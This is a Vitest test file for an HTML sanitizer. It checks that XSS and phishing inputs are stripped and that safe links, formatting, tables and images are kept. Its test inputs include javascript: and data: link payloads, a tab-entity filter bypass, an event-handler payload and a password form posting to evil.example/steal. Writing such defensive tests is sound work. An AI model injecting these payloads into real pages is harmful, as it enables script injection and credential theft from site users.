// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeServiceHtml } from './sanitize-html';

describe('sanitizeServiceHtml: the strict profile of service HTML', () => {
  it.each([
    [
      'a style element that turns the page red',
      '<style>body{background:red}</style><p>x</p>',
      '<p>x</p>',
    ],
    [
      'a style attribute over the whole page',
      '<p style="position:fixed;inset:0;background:red">x</p>',
      '<p>x</p>',
    ],
    [
      'a password form posting to another origin',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button formaction="https://evil.example">Go</button></form>',
      'Go',
    ],
    ['an iframe', '<iframe src="https://evil.example"></iframe>ok', 'ok'],
    ['object and embed', '<object data="https://evil.example/x.swf"></object><embed src="x">', ''],
    ['a javascript: link', '<a href="javascript:alert(1)">a</a>', '<a>a</a>'],
    ['a javascript: link in mixed case', '<a href="JaVaScRiPt:alert(1)">a</a>', '<a>a</a>'],
    [
      'a javascript: link split by a tab entity',
      '<a href="java&#x09;script:alert(1)">a</a>',
      '<a>a</a>',
    ],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">a</a>', '<a>a</a>'],
    ['a tel: link (only http(s) and mailto)', '<a href="tel:123">a</a>', '<a>a</a>'],
    ['a link inside svg', '<svg><a xlink:href="javascript:alert(1)">x</a></svg>', ''],
    [
      'a stylesheet, a refresh and a base',
      '<link rel=stylesheet href="https://e.example/x.css"><meta http-equiv="refresh" content="0;url=https://e.example"><base href="https://e.example/">',
      '',
    ],
    ['select and textarea', '<textarea>x</textarea><select><option>1</option></select>', 'x1'],
    [
      'an event handler',
      '<details open ontoggle="alert(1)">x</details>',
      '<details open="">x</details>',
    ],
  ])('removes %s', (_what, html, expected) => {
    expect(sanitizeServiceHtml(html)).toBe(expected);
  });

  it.each([
    ['https', '<a href="https://ok.example/">a</a>'],
    ['mailto', '<a href="mailto:a@b.example">a</a>'],
    ['a path on this origin', '<a href="/gateway/home/">a</a>'],
    [
      'text formatting, lists and tables',
      '<p><b>b</b> <i>i</i></p><ul><li>1</li></ul><table><tbody><tr><td>x</td></tr></tbody></table>',
    ],
    ['a picture', '<img src="https://cdn.example/a.png" alt="a">'],
  ])('keeps %s', (_what, html) => {
    expect(sanitizeServiceHtml(html)).toBe(html);
  });

  it.each([[undefined], [null], [42], [{}], ['']])('gives the empty text for %j', (value) => {
    expect(sanitizeServiceHtml(value)).toBe('');
  });
});
